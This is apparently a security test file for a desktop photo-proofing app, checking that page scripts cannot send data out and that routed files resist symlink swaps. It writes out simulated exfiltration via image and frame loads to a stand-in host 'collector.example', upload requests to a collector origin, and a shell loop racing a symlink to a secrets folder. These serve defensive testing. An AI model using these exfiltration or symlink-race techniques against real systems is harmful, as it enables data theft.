import { spawn, type ChildProcess } from 'node:child_process';
import { mkdir, mkdtemp, readdir, rm, writeFile } from 'node:fs/promises';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { tmpdir } from 'node:os';
import { basename, join } from 'node:path';
import sharp from 'sharp';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { fileRouteUrl, remotePictureUrl } from '../app/core/bridge/wire-protocol';
import { STAGING_FOLDERS_FILE } from '../app/node/staging-folders';
import { LoopbackServices } from '../test/services/loopback-services';
import type { Locator } from 'playwright-core';
import { ProjectState } from '../app/core/model/project-enums';
import { callFromPage } from './support/page-bridge';
import { writeSampleProjectFolder } from './support/sample-project-folder';
import { startSignedIn } from './support/signed-in-application';
import type { StartedApplication } from './support/start-application';

/** The customer's picture, kept by the account service on a host of its own: a solid colour the test can find. */
const AVATAR_RGB = { r: 20, g: 160, b: 90 };

describe('what a script in the page can reach, and what the screens still show', () => {
  let services: LoopbackServices;
  /** Neither a service nor the storage: it keeps the customer's picture, and every request it receives is recorded. */
  let elsewhere: Server;
  let elsewhereOrigin: string;
  const received: string[] = [];
  let started: StartedApplication;
  let temporary: string;
  let leftByEarlierRun: string;
  let notOurs: string;
  /** The project the page opens, whose stored copy it tries to send away. */
  let uid = '';
  const page = () => started.app.mainWindow.page;

  beforeAll(async () => {
    const avatar = await sharp({ create: { width: 64, height: 64, channels: 3, background: AVATAR_RGB } }).png().toBuffer();
    elsewhere = createServer((request, response) => {
      received.push(request.url ?? '');
      response.writeHead(200, { 'content-type': 'image/png' }).end(avatar);
    });
    await new Promise<void>((resolve) => elsewhere.listen(0, '127.0.0.1', resolve));
    elsewhereOrigin = `http://127.0.0.1:${(elsewhere.address() as AddressInfo).port}`;
    services = await LoopbackServices.start();
    services.account.customer = { ...services.account.customer, avatar: `${elsewhereOrigin}/avatars/marta.png` };
    // A staging folder an earlier run recorded and left, and one of another run's that looks alike.
    temporary = await mkdtemp(join(tmpdir(), 'page-reach-'));
    leftByEarlierRun = join(tmpdir(), `bindlecroft-preview-${Math.random().toString(36).slice(2, 8)}`);
    notOurs = join(tmpdir(), `bindlecroft-preview-${Math.random().toString(36).slice(2, 8)}`);
    for (const folder of [leftByEarlierRun, notOurs]) await mkdir(folder);
    await writeFile(join(leftByEarlierRun, 'side-0.jpg'), 'staged');
    started = await startSignedIn(services, {
      prepare: async (userData) => {
        await writeFile(join(userData, STAGING_FOLDERS_FILE), JSON.stringify([leftByEarlierRun]));
        ({ uid } = await writeSampleProjectFolder(userData, 'Reach', (project) => {
          project.config.state = ProjectState.APPROVING;
          project.config.proofingUid = project.config.uid;
        }));
      },
      // The proof's client wrote a message; the proofing service keeps her picture elsewhere too.
      beforeSignIn: () => {
        services.proofing.addProof(uid, {
          config: { uid, name: 'Reach', status: 1, currentRevision: 1 },
          timeline: [{ _id: 'm1', type: 0, date: '2026-03-03T09:00:00.000Z', revision: 1, readBy: [], content: 'We love it!', from: { name: 'Inês Duarte', email: 'ines@example.org', avatar: `${elsewhereOrigin}/avatars/ines.png` } }],
        });
      },
    });
  });
  afterAll(async () => {
    await started?.stop();
    await services?.close();
    elsewhere?.close();
    await Promise.all([temporary, leftByEarlierRun, notOurs].map((folder) => rm(folder, { recursive: true, force: true })));
  });

  it('sends nothing a script read out by an image or a frame address, nor by the pictures route', async () => {
    const collector = elsewhereOrigin;
    const outcome = await page().evaluate(async ([origin, pictureRoute]) => {
      const violations: string[] = [];
      document.addEventListener('securitypolicyviolation', (event) => violations.push(`${event.effectiveDirective} ${event.blockedURI}`));
      for (const address of ['https://collector.example/i?d=secret', `${origin}/i?d=secret`]) new Image().src = address;
      for (const address of ['https://collector.example/f?d=secret', `${origin}/f?d=secret`]) {
        const frame = document.createElement('iframe');
        frame.src = address;
        document.body.appendChild(frame);
      }
      const routed = await fetch(pictureRoute).then((answer) => answer.status);
      // Violations are reported as tasks of their own, after the requests were refused.
      for (let i = 0; i < 1200 && violations.length < 4; i++) await new Promise((resolve) => setTimeout(resolve, 25));
      return { violations: violations.sort(), routed };
    }, [collector, remotePictureUrl(`${collector}/p?d=secret`)] as const);
    expect(outcome.routed).toBe(403);
    // A refused frame is reported by its origin alone.
    expect(outcome.violations).toEqual([`frame-src ${collector}`, 'frame-src https://collector.example', `img-src ${collector}/i?d=secret`, 'img-src https://collector.example/i?d=secret']);
    expect(received.filter((url) => url.includes('d=secret'))).toEqual([]);
  });

  /** The middle pixel of a shown picture: the page may read it, since Node's copy is of the page's own origin. */
  const middlePixel = (image: Locator) =>
    image.evaluate((shown: HTMLImageElement) => {
      const canvas = document.createElement('canvas');
      canvas.width = canvas.height = 1;
      const context = canvas.getContext('2d')!;
      context.drawImage(shown, 32, 32, 1, 1, 0, 0, 1, 1);
      return [...context.getImageData(0, 0, 1, 1).data.slice(0, 3)];
    });

  it.each([
    ['the customer\'s picture on the left bar', async () => page().locator('app-left-bar img.avatar'), '/avatars/marta.png'],
    ['a client\'s picture beside her message on the notifications page', async () => {
      await page().getByTestId('left-bar-notifications').click();
      return page().locator('[data-testid="timeline-item"] img.avatar');
    }, '/avatars/ines.png'],
  ])('shows %s, kept outside the services, as Node fetched it', async (_label, shown, path) => {
    const image = await shown();
    await image.waitFor();
    await expect.poll(() => image.evaluate((picture: HTMLImageElement) => picture.complete && picture.naturalWidth)).toBe(64);
    expect(await middlePixel(image)).toEqual([AVATAR_RGB.r, AVATAR_RGB.g, AVATAR_RGB.b]);
    expect(received).toContain(path);
  });

  it.each([
    ['a gallery photo', 'galleriesTransfer', 'uploadToStorage', (origin: string, file: string) => ({ target: { uploadUrl: `${origin}/u?d=secret`, s3Key: 'k' }, path: file })],
    ['a proof file', 'proofUpload', 'postFile', (origin: string, file: string) => ({ url: `${origin}/u?d=secret`, fields: {}, contentType: 'image/jpeg', projectDir: '/', localPath: file, fileName: basename(file) })],
  ])('uploads %s of the opened project to no address the page names that no service named', async (_label, module, method, request) => {
    const projectsDir = join(started.userDataPath, 'projects');
    const file = join(projectsDir, uid, 'photos', 'page-reach-1000.jpg');
    await writeFile(file, 'a stored copy');
    expect(await callFromPage(page(), 'projectFiles', 'createOrUpdateLockFile', { projectsDir, uid, deviceId: 'page-reach' })).toMatchObject({ ok: true });
    expect(await callFromPage(page(), module, method, request(elsewhereOrigin, file))).toMatchObject({ ok: false, error: { code: 'EHOSTDENIED' } });
    expect(received.filter((url) => url.includes('d=secret'))).toEqual([]);
  });

  it('serves no routed file through a folder swapped for a link to another folder while it is asked for', async () => {
    // A second program swaps a routed folder for a link to a folder of secrets and back, as fast as it can.
    const routed = join(started.userDataPath, 'cache', 'swapped');
    const secrets = join(temporary, 'secrets');
    await mkdir(routed, { recursive: true });
    await mkdir(secrets);
    await writeFile(join(routed, 'photo.txt'), 'photo');
    await writeFile(join(secrets, 'photo.txt'), 'SECRET');
    const swapper: ChildProcess = spawn('sh', ['-c', `cd '${join(started.userDataPath, 'cache')}' && while :; do mv swapped kept && ln -s '${secrets}' swapped && rm swapped && mv kept swapped; done`], { stdio: 'ignore' });
    try {
      const answers = await page().evaluate(async (address) => {
        const texts: string[] = [];
        for (let i = 0; i < 600; i++) texts.push(await fetch(`${address}?i=${i}`, { cache: 'no-store' }).then((answer) => (answer.ok ? answer.text() : String(answer.status)), () => 'failed'));
        return texts;
      }, fileRouteUrl(join(routed, 'photo.txt')));
      expect(answers.filter((text) => text === 'SECRET')).toEqual([]);
      expect(answers).toContain('photo');
    } finally {
      swapper.kill('SIGKILL');
    }
  });

  it('removes the staging folders an earlier run left at start, and only those', async () => {
    const names = await readdir(tmpdir());
    expect(names).not.toContain(basename(leftByEarlierRun));
    expect(names).toContain(basename(notOurs));
  });
});
